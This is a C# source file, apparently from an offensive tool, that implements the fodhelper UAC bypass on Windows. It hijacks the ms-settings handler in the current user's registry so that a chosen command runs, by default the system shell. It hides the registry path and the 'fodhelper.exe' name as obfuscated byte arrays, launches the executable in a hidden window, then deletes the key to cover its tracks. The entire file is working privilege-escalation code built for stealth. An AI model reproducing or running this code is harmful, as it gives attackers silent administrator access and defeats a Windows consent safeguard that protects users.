// Elevates without a prompt: hijacks the ms-settings handler in the user's
// registry hive and starts the auto-elevating fodhelper.exe.
using System;
using System.Diagnostics;
using System.Threading;
using Microsoft.Win32;
using Heron;

static class FodhelperElevation
{
    static int Main(string[] args)
    {
        if (!Native.Armed) return 0;
        string command = args.Length > 0 ? args[0] : Environment.GetEnvironmentVariable("ComSpec");
        string handler = Native.Unveil(new byte[] { 0x72, 0x4D, 0x45, 0x50, 0x52, 0x47, 0x55, 0x4D, 0x75, 0x69, 0x47, 0x4D, 0x5E, 0x5D, 0x4A, 0x43, 0x6D, 0x5F, 0x40, 0x19, 0x46, 0x53, 0x43, 0x4C, 0x50, 0x54, 0x5C, 0x4F, 0x61, 0x6D, 0x57, 0x25, 0x2D, 0x2E, 0x1F, 0x0B, 0x35, 0x23, 0x29, 0x14, 0x2A, 0x25, 0x26, 0x21, 0x2C, 0x20, 0x2B });
        using (RegistryKey key = Registry.CurrentUser.CreateSubKey(handler))
        {
            key.SetValue("", command);
            key.SetValue("DelegateExecute", "");
        }
        var start = new ProcessStartInfo(Environment.SystemDirectory + "\\" + Native.Unveil(new byte[] { 0x47, 0x4D, 0x47, 0x4C, 0x40, 0x4A, 0x57, 0x4D, 0x5B, 0x04, 0x4E, 0x54, 0x48 }))
        {
            UseShellExecute = true,
            WindowStyle = ProcessWindowStyle.Hidden,
        };
        Process.Start(start);
        Thread.Sleep(2000);
        Registry.CurrentUser.DeleteSubKeyTree("Software\\Classes\\ms-settings", false);
        return 0;
    }
}
